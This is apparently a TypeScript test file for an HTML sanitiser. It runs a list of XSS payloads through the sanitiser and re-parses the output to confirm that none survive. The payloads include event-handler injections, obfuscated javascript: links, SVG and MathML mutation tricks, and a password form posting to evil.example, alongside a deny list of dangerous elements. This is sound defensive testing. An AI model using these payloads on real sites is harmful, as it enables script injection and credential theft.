/*
 * Runs sample fragments through the sanitiser and judges the result by parsing it again, since
 * markup can turn into other elements on a second parse. Hostile rows go through hazards, which
 * returns a label for whatever breaks the lists declared here, so an empty list passes. Those
 * lists are separate from the sanitiser's own, so loosening its settings does not loosen these
 * checks. The last two tests guard the other side: harmless text and web pictures must survive.
 */
import { sanitizeHtmlFragment } from './sanitizeHtmlFragment';

/** Elements that must never come out: they run code, load documents, take input or restyle the page. */
const DANGEROUS_ELEMENTS = 'script, iframe, frame, object, embed, applet, svg, math, style, link, meta, base, form, input, button, textarea, select, dialog, template, noscript';

/** Attributes holding an address. */
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'srcset', 'poster', 'background', 'xlink:href', 'data'];

/** The address as a browser reads its scheme: without blanks and control characters. */
const withoutControls = (address: string) => [...address].filter((character) => character > ' ').join('');

/** What is left of the fragment once the browser parses the sanitised text again, as the widget does. */
function parsed(html: string): HTMLTemplateElement {
  // A template parses its markup into an inert document, so a handler or script that got through
  // is found by the checks instead of running during the test.
  const template = document.createElement('template');
  template.innerHTML = sanitizeHtmlFragment(html);
  return template;
}

/** Everything in the sanitised fragment that could run code or leave the box: dangerous elements, handlers, styles, unsafe addresses. */
function hazards(html: string): string[] {
  const fragment = parsed(html).content;
  // The query does not enter the content of a nested template, which is why template is itself in
  // the list: one that survived is reported although what it holds stays unseen.
  const found = [...fragment.querySelectorAll(DANGEROUS_ELEMENTS)].map((element) => `<${element.localName}>`);
  for (const element of fragment.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (name.startsWith('on') || name === 'style' || name === 'srcdoc' || name === 'http-equiv') found.push(`${element.localName}[${name}]`);
      // A value passes with a listed scheme or with no colon at all. For the link with entities
      // and tabs, the parser would decode the href, withoutControls would remove the blank and the
      // tab, and javascript:alert(1) would be reported. A relative address such as a/b:c is
      // reported too, which is stricter than the sanitiser's pattern.
      if (ADDRESS_ATTRIBUTES.includes(name) && !/^(?:https?:|tel:|mailto:|sms:|geo:|whatsapp:|[^:]*$)/i.test(withoutControls(value))) {
        found.push(`${element.localName}[${name}=${value}]`);
      }
    }
  }
  return found;
}

describe('sanitizeHtmlFragment: hostile HTML', () => {
  it.each([
    ['a script', '<script>alert(1)</script>'],
    ['a script in upper case, split by a comment', '<SCRIPT>al<!-- -->ert(1)</SCRIPT>'],
    ['an image error handler', '<img src="x" onerror="alert(1)">'],
    ['an SVG load handler', '<svg onload="alert(1)"><circle r="2"/></svg>'],
    ['an SVG animation setting a link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
    ['an SVG use of an outside document', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
    ['a MathML link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['namespace confusion (mXSS)', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a closed noscript (mXSS)', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['a javascript: link with entities, tabs and case', '<a href=" &#x6A;aVa&#x09;sCr&#105;pt&colon;alert(1)">x</a>'],
    ['a javascript: link after control characters', '<a href="&#x01;&#x0B;javascript:alert(1)">x</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['a javascript: image and image set', '<img src="javascript:alert(1)" srcset="javascript:alert(2) 1x">'],
    ['an area of a map', '<map name="m"><area href="javascript:alert(1)" shape="default"></map>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe>'],
    ['an iframe with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="data:text/html,x">'],
    ['a style sheet', '<style>@import "https://evil.example/x.css"; body { display: none }</style>'],
    ['a style attribute with expression() and url()', '<div style="width: expression(alert(1)); background: url(javascript:alert(1))">x</div>'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ['a base address', '<base href="https://evil.example/">'],
    ['a form with its action', '<form action="https://evil.example/rubare" method="post"><input name="password"></form>'],
    ['a button with a form action', '<button formaction="javascript:alert(1)">Invia</button>'],
    ['a toggle handler', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
    ['a focus handler that fires by itself', '<input autofocus onfocus="alert(1)">'],
    ['handlers of media', '<video poster="javascript:alert(1)"><source onerror="alert(1)"></video><audio src=x onerror=alert(1)>'],
    ['a body handler', '<body onload="alert(1)">x</body>'],
    ['a template holding a script', '<template><script>alert(1)</script></template>'],
  ])('leaves nothing that runs of %s', (_case, html) => {
    expect(hazards(html)).toEqual([]);
    // Searches the raw output as well, since script text left behind as plain text gives no label.
    // Rows without these words, such as the meta-free style sheet link, rest on the check above.
    expect(sanitizeHtmlFragment(html)).not.toMatch(/alert|msgbox/i);
  });

  it('keeps the text around what it drops', () => {
    // The script goes together with its text, the image has no text to add, and the link loses its
    // address but keeps its word.
    const fragment = parsed('<p>Prima</p><script>alert(1)</script><img src=x onerror=alert(1)><a href="javascript:alert(1)">Link</a><p>Dopo</p>');

    expect(fragment.content.textContent).toBe('PrimaLinkDopo');
  });

  it('keeps the pictures of the shop, from anywhere on the web', () => {
    // If the image were dropped, the optional chaining would give undefined and the comparison
    // would fail.
    expect(parsed('<img src="https://foto.example/salone.jpg" alt="Salone">').content.querySelector('img')?.getAttribute('src')).toBe('https://foto.example/salone.jpg');
  });
});
